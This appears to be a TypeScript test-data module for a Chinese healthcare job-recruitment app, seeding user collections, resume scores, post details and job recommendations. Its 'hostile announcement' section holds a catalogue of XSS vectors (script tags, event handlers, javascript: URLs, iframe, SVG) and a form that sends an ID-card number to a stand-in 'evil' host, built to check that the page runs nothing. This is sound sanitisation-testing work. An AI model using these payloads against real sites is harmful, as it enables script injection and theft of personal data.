/**
 * Sample data of the announcement and post detail pages: the facts of each public-sector post beyond
 * its card, the jobs recommended beside an announcement or a post, the seekers' resume scores, one
 * hostile announcement (with a hostile post) whose HTML must never run, and the users' collections,
 * which live in the database and so survive a reload.
 */
import type { PostDetail } from '../../src/api/gongli'
import { baseImageUrl } from '../../src/app/config'
import { db, persist } from './index'
import {
  INSTITUTIONS,
  PROVINCES,
  catalogue,
  chinaDay,
  currentAnnouncement,
  logoPath,
  type Announcement,
  type JobPost,
  type PublicPost,
  type Training,
} from './recruit'

/* ---------- collections (written by users) ---------- */

export type CollectionKind = 'gongli' | 'guipei' | 'post'

export interface Collections {
  gongli: number[]
  guipei: number[]
  post: number[]
}

declare module './seed' {
  interface Db {
    /** uid -> the announcements, residency-training announcements and posts the user collected. */
    collections?: Record<string, Collections>
  }
}

function collectionsOf(uid: number): Collections {
  const all = (db.collections ??= {})
  return (all[uid] ??= { gongli: [], guipei: [], post: [] })
}

export function isCollected(uid: number, kind: CollectionKind, id: number): boolean {
  return !!uid && (db.collections?.[uid]?.[kind] ?? []).includes(id)
}

/** Collects or un-collects; answers whether the item is collected afterwards. */
export function toggleCollection(uid: number, kind: CollectionKind, id: number): boolean {
  const list = collectionsOf(uid)[kind]
  const at = list.indexOf(id)
  if (at >= 0) list.splice(at, 1)
  else list.unshift(id)
  persist()
  return at < 0
}

/* ---------- resumes ---------- */

/** The lowest resume score the server accepts an application with. */
export const MIN_SCORE = 70

/** Resume scores of the demo seekers: one well above the bar, one just below it, one exactly on it. */
export const RESUME_SCORES: Readonly<Record<number, number>> = {
  10001: 86,
  10002: 69,
  10003: 70,
  10004: 82,
}
/** A signed-in seeker the server knows nothing particular about has a half-finished resume. */
export const DEFAULT_SCORE = 45

/** Seekers whose resume is set not to allow applications (hidden from institutions). */
export const RESUME_REFUSES: ReadonlySet<number> = new Set([10004])

export function resumeScore(uid: number): number {
  return RESUME_SCORES[uid] ?? DEFAULT_SCORE
}

/* ---------- post details ---------- */

/** Per kind of post: the department, the salary, the kind of position and the duties. */
interface PostKind {
  match: string
  department: string
  salary: string
  className: string
  duties: string[]
}

const POST_KINDS: readonly PostKind[] = [
  { match: '护理', department: '护理部', salary: '7-11K', className: '专业技术岗（初级）', duties: ['负责病区患者的基础护理与专科护理，落实分级护理制度', '严格执行查对制度和各项护理技术操作规程，防止差错事故', '做好护理文书书写、交接班及病情观察记录', '参与健康宣教与出院随访工作'] },
  { match: '心血管', department: '心血管内科', salary: '20-35K', className: '专业技术岗（中级）', duties: ['承担心血管内科门诊、病房及急诊会诊工作', '开展冠心病、心律失常、心力衰竭等疾病的规范化诊治', '参与科室教学查房与住院医师带教', '参与科室临床科研项目'] },
  { match: '急诊', department: '急诊医学科', salary: '15-25K', className: '专业技术岗（初级）', duties: ['负责急诊抢救室、留观室患者的诊疗', '参与院前急救与突发公共卫生事件医疗救援', '完成急诊病历书写与交接班'] },
  { match: '影像', department: '医学影像科', salary: '8-13K', className: '专业技术岗（初级）', duties: ['负责DR、CT、MRI等设备的检查操作', '做好设备日常保养与质量控制', '配合医师完成增强检查与介入检查'] },
  { match: '药剂', department: '药剂科', salary: '8-12K', className: '专业技术岗（初级）', duties: ['负责门诊及住院药房的调剂与用药咨询', '参与处方审核与合理用药监测', '做好药品效期管理与库存盘点'] },
  { match: '检验', department: '检验科', salary: '7-10K', className: '专业技术岗（初级）', duties: ['负责临床生化、免疫、微生物等项目检测', '执行室内质控并参加室间质评', '做好危急值报告与标本管理'] },
  { match: '公共卫生', department: '', salary: '9-13K', className: '专业技术岗（初级）', duties: ['负责传染病监测、报告与流行病学调查', '开展慢性病管理与健康教育工作', '参与突发公共卫生事件应急处置'] },
  { match: '麻醉', department: '麻醉科', salary: '25-40K', className: '专业技术岗（中级）', duties: ['负责手术麻醉的实施与围术期管理', '参与疼痛诊疗与危重患者抢救', '参与麻醉质量控制与住院医师带教'] },
  { match: '康复', department: '康复医学科', salary: '6-9K', className: '专业技术岗（初级）', duties: ['为患者制定并实施康复治疗计划', '开展运动治疗、物理因子治疗等康复项目', '做好康复评定与治疗记录'] },
  { match: '财务', department: '财务科', salary: '6-9K', className: '管理岗（九级职员）', duties: ['负责医院会计核算、成本核算与财务分析', '编制财务报表与预算执行情况报告', '配合完成审计与内部控制工作'] },
  { match: '信息', department: '信息中心', salary: '8-12K', className: '专业技术岗（初级）', duties: ['负责医院信息系统的运维与网络安全', '参与电子病历、互联网医院等系统建设', '为临床科室提供信息化技术支持'] },
  { match: '中医', department: '中医科', salary: '面议', className: '专业技术岗（中级）', duties: ['承担中医门诊与病房诊疗工作', '开展中医特色诊疗技术与膏方调理', '参与名老中医学术经验传承'] },
]

const STAFFING: Record<string, string> = {
  编制内: '事业编制',
  编外聘用: '编外合同制',
  人事代理: '人事代理',
  备案制: '备案制管理',
}

const ENROLL_METHODS = ['笔试+面试', '面试考核', '结构化面试', '考核招聘']
const EXPERIENCE = ['', '1年及以上相关工作经验', '3年及以上三级医院工作经验', '']

const kindOf = (title: string): PostKind => POST_KINDS.find((k) => title.includes(k.match)) ?? POST_KINDS[0]

export type { PostDetail }

const list = (items: string[], tag: 'ol' | 'ul' = 'ol') => `<${tag}>${items.map((i) => `<li>${i}；</li>`).join('')}</${tag}>`

export function postDetail(post: PublicPost): PostDetail {
  const kind = kindOf(post.title)
  const inst = INSTITUTIONS.find((i) => i.cid === post.cid)
  const prov = PROVINCES.find((p) => p.code === inst?.place)
  const n = post.id
  const management = kind.className.startsWith('管理')
  return {
    ...post,
    staffing: STAFFING[post.recruit_type] ?? '',
    salary: kind.salary,
    province: prov?.name ?? post.city,
    class: kind.className,
    enroll_method: ENROLL_METHODS[n % ENROLL_METHODS.length],
    department: kind.department,
    work_experience: EXPERIENCE[n % EXPERIENCE.length],
    age: post.age_limit,
    political_landscape: management ? '中共党员（含预备党员）' : '',
    major: post.major.split(',').join('、'),
    responsibilities: list(kind.duties),
    requirements: list([
      `${post.education}及以上学历，${post.major.split(',').join('、')}等相关专业`,
      post.requirement.replace(/。$/, ''),
      '身体健康，具有良好的职业道德和团队协作精神',
    ]),
    others:
      n % 3 === 0
        ? `<p>本岗位实行<strong>${post.recruit_type}</strong>管理，薪酬待遇按${post.company_name}相关规定执行，缴纳五险一金。</p><p>具体以<a href="https://www.qhn.test/gongli/detail/${post.article_id}.html">招聘公告原文</a>为准。</p>`
        : '',
    is_urgent: n % 4 === 0 ? 1 : 0,
  }
}

/* ---------- the hostile announcement ---------- */

/**
 * A reposted announcement whose HTML carries scripts, event handlers, script addresses and a frame.
 * Opening it must run nothing; a run would raise window.__qhnPwned.
 */
export const HOSTILE_ANNOUNCEMENT_ID = 3999
export const HOSTILE_POST_ID = 9999

const PWN = 'window.__qhnPwned=(window.__qhnPwned||0)+1'

export const HOSTILE_HTML = [
  `<h3>一、招聘岗位</h3>`,
  `<p onclick="${PWN}">本次招聘护理岗位 5 名，详见下表。</p>`,
  `<script>${PWN}</script>`,
  `<img src="${baseImageUrl}/Uploads/gongli/notice_${HOSTILE_ANNOUNCEMENT_ID}.png" onerror="${PWN}" onload="${PWN}" alt="院景" />`,
  `<img src="x" onerror="${PWN}" alt="" />`,
  `<table border="1"><tr><th>岗位</th><th>人数</th></tr><tr><td onmouseover="${PWN}">护理岗</td><td>5</td></tr></table>`,
  `<ul><li><a href="javascript:${PWN}">点击查看报名表</a></li><li><a href="https://www.qhn.test/apply" onclick="${PWN}">在线报名入口</a></li></ul>`,
  `<iframe src="javascript:${PWN}"></iframe>`,
  `<svg><script>${PWN}</script><circle r="4" onload="${PWN}"></circle></svg>`,
  `<div style="background:url(javascript:${PWN})">报名咨询：028-88886666</div>`,
  `<form action="https://evil.qhn.test/steal"><input name="idcard" autofocus onfocus="${PWN}" placeholder="请输入身份证号" /></form>`,
  `<p>本公告由华西协和医院人力资源部负责解释。</p>`,
].join('\n')

export function hostileAnnouncement(): Announcement {
  return {
    id: HOSTILE_ANNOUNCEMENT_ID,
    title: '【转载】华西协和医院公开招聘护理人员公告',
    status: 2,
    personsum: 5,
    person_text: '招聘5人',
    jobsum: 1,
    work_place: '四川省成都市',
    start_time: daysFromToday(-3),
    end_time: daysFromToday(20),
    company_name: '华西协和医院',
    cid: 20001,
    place: '510000',
    time: daysFromToday(-3),
    source: '网络转载',
    grade_name: '三级甲等',
    grade_id: 1,
    unit_id: 1,
    content: HOSTILE_HTML,
    detail: '转载的招聘公告。',
    read_count: 128,
    shareLink: `https://www.qhn.test/gongli/detail/${HOSTILE_ANNOUNCEMENT_ID}.html`,
    job_ids: [HOSTILE_POST_ID],
    collection: 0,
  }
}

export function hostilePost(): PostDetail {
  return {
    ...postDetail({
      id: HOSTILE_POST_ID,
      article_id: HOSTILE_ANNOUNCEMENT_ID,
      title: '护理岗（转载）',
      end_time: daysFromToday(20),
      education: '大专',
      major: '护理学',
      person_num: 5,
      recruit_type: '编外聘用',
      company_name: '华西协和医院',
      cid: 20001,
      city: '成都',
      age_limit: '35周岁及以下',
      requirement: '持有护士执业证书。',
      collection: 0,
    }),
    responsibilities: HOSTILE_HTML,
    others: `<p><a href="javascript:${PWN}">查看原文</a></p>`,
  }
}

const daysFromToday = (days: number): string => chinaDay(new Date(), days)

/* ---------- look-ups ---------- */

/** An announcement as the server sends it now, its state following its dates. */
export function findAnnouncement(id: number): Announcement | undefined {
  if (id === HOSTILE_ANNOUNCEMENT_ID) return currentAnnouncement(hostileAnnouncement())
  const a = catalogue().announcements.find((x) => x.id === id)
  return a && currentAnnouncement(a)
}

export function findTraining(id: number): Training | undefined {
  return catalogue().trainings.find((t) => t.id === id)
}

export function findPost(id: number): PostDetail | undefined {
  if (id === HOSTILE_POST_ID) return hostilePost()
  const post = catalogue().publicPosts.find((p) => p.id === id)
  return post && postDetail(post)
}

/** The posts bound to an announcement, in the announcement's order. */
export function boundPosts(a: Announcement): PublicPost[] {
  if (a.id === HOSTILE_ANNOUNCEMENT_ID) return [hostilePost()]
  const posts = catalogue().publicPosts
  return a.job_ids.map((id) => posts.find((p) => p.id === id)).filter((p): p is PublicPost => !!p)
}

/** How many jobs are recommended beside an announcement or in a post's one-tap popup. */
export const RECOMMEND_COUNT = 4

/**
 * Jobs recommended for a place: those of the same province first (nearest institutions), then
 * others, a stable selection that differs between places and seeds.
 */
export function recommendedJobs(provinceName: string, seed: number, count = RECOMMEND_COUNT): JobPost[] {
  const jobs = catalogue().jobs
  const same = jobs.filter((j) => j.position_province === provinceName)
  const rest = jobs.filter((j) => j.position_province !== provinceName)
  const rotate = <T>(xs: T[]) => (xs.length ? [...xs.slice(seed % xs.length), ...xs.slice(0, seed % xs.length)] : xs)
  return [...rotate(same), ...rotate(rest)].slice(0, count)
}

/** Job cards carry the short form of the experience asked: "3年及以上三级医院工作经验" reads "3年以上". */
function shortExperience(text: string): string {
  const years = /^(\d+)年/.exec(text)?.[1]
  return years ? `${years}年以上` : '经验不限'
}

/**
 * A post as a job card of the one-tap popup, where it comes first: the card's fields taken from the
 * post's own, so the application goes to the post the seeker is reading and to the jobs after it.
 */
export function postAsJob(post: PostDetail): JobPost {
  const inst = INSTITUTIONS.find((i) => i.cid === post.cid)
  const published = findAnnouncement(post.article_id)?.time
  return {
    id: post.id,
    cid: post.cid,
    title: post.title,
    position_name: post.title,
    position_money: post.salary,
    position_province: post.province,
    position_city: post.city === post.province ? '' : post.city,
    work_experience: shortExperience(post.work_experience),
    position_education: post.education,
    logo: logoPath(post.cid),
    company_name: post.company_name,
    company_type: inst?.company_type ?? '',
    show_company_type: inst?.show_company_type ?? 0,
    end_time: post.end_time,
    update_time: published ? Math.floor(Date.parse(`${published}T09:00:00+08:00`) / 1000) : 0,
  }
}

/** The one-tap popup of a post: the post itself, then the jobs recommended for its province. */
export function postRecommendations(post: PostDetail): JobPost[] {
  return [postAsJob(post), ...recommendedJobs(post.province, post.id + 1)]
}

/** A province's short name from a province code. */
export function provinceName(code: string): string {
  return PROVINCES.find((p) => p.code === code)?.name ?? ''
}
